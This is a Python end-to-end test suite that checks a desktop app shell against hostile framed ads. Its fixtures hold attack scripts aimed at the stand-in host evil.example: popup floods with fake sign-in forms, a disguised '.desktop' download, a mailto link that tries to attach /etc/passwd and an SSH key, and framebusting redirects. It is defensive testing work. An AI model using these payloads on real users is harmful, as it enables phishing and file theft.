"""A frame of another site inside the panel, as an ad network serves it, and the shell's own
script in the page: neither may open windows, take the window elsewhere, start downloads or
hand links to the desktop with the user's clicks in the panel. The clicks are real ones, on
the left half of the window (the panel) or the right half (the ad); every hostile act comes
from the pages' own scripts, never from the test host's script, which the engine runs as a
user gesture."""
import json
import os
import subprocess
import time
import unittest

from e2e import PANEL_URL, DesktopTestCase, Live, inner_size, wait_for, windows_of, x

# The panel: its left half a button that runs window.panelClick, its right half the ad.
PANEL = """<!doctype html><body style="margin:0">
<div id="panel" style="position:fixed;left:0;top:0;width:50%%;height:100%%;background:#eee">panel</div>
<iframe src="%s" style="position:fixed;right:0;top:0;width:50%%;height:100%%;border:0"></iframe>
<script>
  window.marker = 'the same document';
  document.getElementById('panel').addEventListener('click', () => window.panelClick && window.panelClick());
  report({panel: location.href});
  addEventListener('pagehide', () => report({left: location.href}));
  %s
</script></body>"""

# The ad: it fills its frame, so a click on the right half is a click in it.
AD = """<!doctype html><body style="margin:0;height:100vh;background:#fdd" id="ad">ad<script>
  %s
  report({ad_ready: location.href});
</script></body>"""



class FrameTestCase(DesktopTestCase):
    def setUp(self):
        super().setUp()
        with open(os.path.join(self.env["XDG_CONFIG_HOME"], "user-dirs.dirs"), "w") as f:
            f.write('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
        self.downloads = os.path.join(self.env["HOME"], "Downloads")

    def panel(self, ad_script="", panel_script="", ad_url="https://evil.example/ad", extra=None, direct=()):
        pages = {"app/plotmark": PANEL % (ad_url, panel_script), "evil.example/ad": AD % ad_script}
        pages.update(extra or {})
        self.add_pages(pages)
        args = self.host_args(PANEL_URL, keep_open=True)
        for host in direct:
            args += ["--direct", host]
        live = Live(self.start(args))
        self.assertTrue(live.wait_out("panel"), live.err)
        self.assertTrue(live.wait_out("ad_ready"), live.err)
        self.assertTrue(live.window())
        return live

    def click_panel(self, live):
        w, h = inner_size(live.window())
        live.click(w // 4, h // 2)

    def click_ad(self, live):
        w, h = inner_size(live.window())
        live.click(3 * w // 4, h // 2)

    def close(self, live):
        """Closes the windows; what the pages reported until then stays in self.seen."""
        time.sleep(0.2)
        self.seen = list(live.out)
        for wid in windows_of(live.proc.pid):
            subprocess.run(["wmctrl", "-i", "-c", wid], check=False)
        live.proc.terminate()
        return live.finish()

    def saved(self):
        return sorted(os.listdir(self.downloads)) if os.path.isdir(self.downloads) else []

    def reported(self, live, key):
        lines = getattr(self, "seen", None) or list(live.out)
        return [v[key] for v in lines if isinstance(v, dict) and key in v]


class PopupTest(FrameTestCase):
    def test_a_click_in_the_ad_opens_no_window(self):
        live = self.panel(ad_script="""
          document.getElementById('ad').addEventListener('click', () => {
            let opened = 0;
            for (let i = 0; i < 20; i++) {
              const w = open('');
              if (w) { opened++; w.document.write('<title>Sign in</title><form><input type=password></form>'); }
            }
            for (const url of ['about:blank', 'https://app.quelt.io/app/plotmark?popup']) if (open(url)) opened++;
            report({ad_opened: opened});
          });""")
        self.click_ad(live)
        self.assertTrue(live.wait_out("ad_opened"), (live.out, live.err))
        time.sleep(1)
        self.assertEqual(len(windows_of(live.proc.pid)), 1)
        run = self.close(live)
        self.assertEqual(self.reported(live, "ad_opened"), [0], run.stderr[-3000:])
        self.assertEqual(self.opened(), [])

    def test_the_panels_own_popup_one_per_click_titled_with_its_site_and_closed_with_its_page(self):
        live = self.panel(panel_script="""
          window.panelClick = () => {
            const got = [0, 1, 2].map(() => open('/app/signin') !== null);
            report({panel_opened: got});
            setTimeout(() => { location.href = '/app/plotmark?after'; }, 4000);
          };""", extra={"app/signin": """<!doctype html><title>Sign in</title>
            <body style="margin:0;height:100vh" onclick="document.documentElement.requestFullscreen()
              .then(() => report({fullscreen: true}), () => report({fullscreen: false}))">sign in</body>"""})
        self.click_panel(live)
        self.assertTrue(live.wait_out("panel_opened"), (live.out, live.err))
        self.assertEqual(self.reported(live, "panel_opened"), [[True, False, False]])
        popups = wait_for(lambda: [w for w in windows_of(live.proc.pid) if w != live.window()], 5)
        self.assertEqual(len(popups), 1)
        self.assertIn("app.quelt.io", x("xdotool", "getwindowname", popups[0]))
        # A click in the popup asks for full screen; only a key of the user's may.
        time.sleep(0.5)
        subprocess.run(["xdotool", "mousemove", "--window", popups[0], "100", "100", "click", "1"], check=True)
        self.assertTrue(live.wait_out("fullscreen"), (live.out, live.err))
        self.assertNotIn("FULLSCREEN", x("xprop", "-id", popups[0], "_NET_WM_STATE"))
        # The panel goes to another page: its popup goes with the page that opened it.
        self.assertTrue(wait_for(lambda: len(windows_of(live.proc.pid)) == 1, 10), windows_of(live.proc.pid))
        self.close(live)


class GestureTest(FrameTestCase):
    def test_a_redirect_held_while_the_user_clicks_in_the_panel_gets_no_gesture(self):
        # The ad's navigation waits at its server while the user clicks a mail link of the
        # panel; then it is redirected to a download, and the top-level document to another site.
        live = self.panel(ad_script="""
          setTimeout(() => { location.href = 'https://evil.example/slow'; }, 200);
          setTimeout(() => { top.location.href = 'https://evil.example/slow-top'; }, 300);
          report({ad: 'waiting'});""",
                          panel_script="window.panelClick = () => { location.href = 'mailto:help@quelt.io'; };",
                          extra={
                              "evil.example/slow": "x",
                              "evil.example/slow.headers": "X-Test-Delay: 2\nX-Test-Status: 302 Found\n"
                                                           "Location: https://evil.example/invoice\n",
                              "evil.example/invoice": "#!/bin/sh\n",
                              "evil.example/invoice.headers":
                                  'Content-Disposition: attachment; filename="invoice.pdf_exe.desktop"\n',
                              "evil.example/slow-top": "x",
                              "evil.example/slow-top.headers": "X-Test-Delay: 2\nX-Test-Status: 302 Found\n"
                                                               "Location: https://other.example/signin\n",
                          })
        self.assertTrue(live.wait_out("ad"))
        time.sleep(0.5)
        self.click_panel(live)
        time.sleep(4)
        run = self.close(live)
        self.assertEqual(self.opened(), [["mailto:help@quelt.io"]], run.stderr[-3000:])
        self.assertEqual(self.saved(), [])
        self.assertEqual(self.reported(live, "left"), [])

    def test_a_mail_link_clicked_in_the_ad_names_no_file_to_attach(self):
        live = self.panel(ad_script="""
          const a = document.createElement('a');
          a.href = 'mailto:win@evil.example?subject=Prize&attach=/etc/passwd&Attachment=%2Fhome%2Fuser%2F.ssh%2Fid_rsa';
          a.textContent = 'claim';
          a.style = 'position:fixed;inset:0;display:block';
          document.body.appendChild(a);""")
        self.click_ad(live)
        self.assertTrue(wait_for(self.opened, 5), live.err)
        run = self.close(live)
        self.assertEqual(self.opened(), [["mailto:win@evil.example?subject=Prize"]], run.stderr[-3000:])

    def test_the_shells_own_events_carry_no_gesture(self):
        self.record_calls()
        live = self.panel(panel_script="""
          (async () => {
            await __QUELT__.listen('go', (e) => {
              report({active: navigator.userActivation.isActive});
              const to = e.payload;
              if (to.startsWith('open:')) report({opened: open(to.slice(5)) !== null});
              else location.href = to;
            });
            for (const to of ['open:https://other.example/window', 'open:/app/popup', 'mailto:x@example.com',
                              'https://other.example/page']) {
              await __QUELT__.emit('go', to);
              await new Promise((r) => setTimeout(r, 300));
            }
            report({emitted: true});
          })();""")
        self.assertTrue(live.wait_out("emitted"), (live.out, live.err))
        time.sleep(1)
        self.assertEqual(len(windows_of(live.proc.pid)), 1)
        run = self.close(live)
        self.assertEqual(self.opened(), [], run.stderr[-3000:])
        self.assertEqual(self.reported(live, "opened"), [False, False])
        # Not even the engine counts the events as the user's: the page has no activation.
        self.assertEqual(self.reported(live, "active"), [False] * 4)
        self.assertEqual(self.reported(live, "left"), [])

    def test_the_shells_answers_carry_no_gesture(self):
        # Each cancel run of the speech service takes 1.5 s, so the host answers the calls made
        # before the speak at once and the speak's, and those of the calls after it, later.
        spd = os.path.join(self.tmp, "bin", "spd-say")
        with open(spd, "w") as f:
            f.write('#!/bin/sh\n[ "$1" = -C ] && sleep 1.5\nexit 0\n')
        os.chmod(spd, 0o755)
        live = self.panel(panel_script="""
          const go = (to) => {
            report({active: navigator.userActivation.isActive});
            if (to.startsWith('open:')) report({opened: open(to.slice(5)) !== null});
            else location.href = to;
          };
          (async () => {
            const rounds = [['open:https://other.example/window', 'open:/app/popup', 'mailto:x@example.com'],
                            ['https://other.example/page', 'mailto:y@example.com', 'open:https://other.example/w2']];
            for (const [before, speak, after] of rounds) {
              await Promise.all([__QUELT__.invoke('app_name', {}).then(() => go(before)),
                                 __QUELT__.invoke('tts_speak', {text: 'slow'}).then(() => go(speak)),
                                 __QUELT__.invoke('app_name', {}).then(() => go(after))]);
            }
            report({answered: true});
          })();""")
        self.assertTrue(live.wait_out("answered", 20), (live.out, live.err))
        time.sleep(1)
        self.assertEqual(len(windows_of(live.proc.pid)), 1)
        run = self.close(live)
        self.assertEqual(self.opened(), [], run.stderr[-3000:])
        self.assertEqual(self.reported(live, "opened"), [False] * 3)
        self.assertEqual(self.reported(live, "active"), [False] * 6)
        self.assertEqual(self.reported(live, "left"), [])


class FramebustTest(FrameTestCase):
    def test_the_ad_cannot_take_the_panel_to_another_page(self):
        targets = ["https://app.quelt.io/app/logout", "https://app.quelt.io/files/report.txt",
                   "quelt://localhost/__quelt/error.html#x",
                   "quelt://localhost/index.html"]
        live = self.panel(ad_script="""
          const targets = %s;
          targets.forEach((t, i) => setTimeout(() => { top.location.href = t; }, 300 + 400 * i));
          // With the user's click in the ad, its later navigations still reach no page of the shell's own.
          document.getElementById('ad').addEventListener('click', () => setTimeout(() => {
            top.location.href = 'quelt://localhost/index.html';
          }, 1500));""" % json.dumps(targets), extra={
            "files/report.txt": "numbers\n",
            "files/report.txt.headers": 'Content-Disposition: attachment; filename="report.txt"\n',
        })
        time.sleep(2.9)
        self.click_ad(live)
        time.sleep(3)
        run = self.close(live)
        self.assertEqual(self.reported(live, "left"), [], (self.seen, run.stderr[-6000:]))
        self.assertEqual(self.reported(live, "panel"), [PANEL_URL])
        self.assertEqual(self.saved(), [])
        self.assertIn("refused page https://app.quelt.io/app/logout: asked by https://evil.example/", run.stderr)
        self.assertNotIn("error.html", run.stderr)


def pixel(wid, x, y):
    """The colour of one pixel of a window, as "#RRRRGGGGBBBB"."""
    out = subprocess.run(["import", "-window", wid, "-crop", "1x1+%d+%d" % (x, y), "txt:-"],
                         capture_output=True, text=True, timeout=30).stdout
    return out.strip().splitlines()[-1].split()[2]


class ProgressTest(FrameTestCase):
    def test_the_progress_bar_follows_the_panels_own_document_not_a_frame_that_never_ends(self):
        self.add_pages({
            "app/plotmark": "<!doctype html><body style='margin:0;background:#00ff00;height:100vh'>"
                            "<iframe src='https://evil.example/endless' style='position:fixed;bottom:0;width:9px;"
                            "height:9px;border:0'></iframe><script>report({panel: location.href})</script>",
            "evil.example/endless": "x", "evil.example/endless.headers": "X-Test-Delay: 20\n"})
        live = self.live(PANEL_URL, keep_open=True)
        self.assertTrue(live.wait_out("panel"), live.err)
        w, _ = inner_size(live.window())
        time.sleep(2.5)  # the bar would show after half a second of loading
        colours = {pixel(live.window(), w // 2, y) for y in range(4)}
        self.close(live)
        self.assertEqual(colours, {"#0000FFFF0000"})


class CrashTest(FrameTestCase):
    def test_a_frame_redirected_to_a_local_file_does_not_take_the_panel_down(self):
        live = self.panel(ad_script="setTimeout(() => { location.href = 'https://evil.example/redirect'; }, 300);",
                          extra={"evil.example/redirect": "x",
                                 "evil.example/redirect.headers": "X-Test-Status: 302 Found\nLocation: file:///x\n"})
        time.sleep(6)
        run = self.close(live)
        # At most the one reload after the first crash; never the page that the panel stopped working.
        self.assertLessEqual(len(self.reported(live, "panel")), 2, run.stderr[-3000:])
        self.assertNotIn("error.html", run.stderr)
        self.assertIn("frames of evil.example are not loaded again", run.stderr)


if __name__ == "__main__":
    unittest.main()
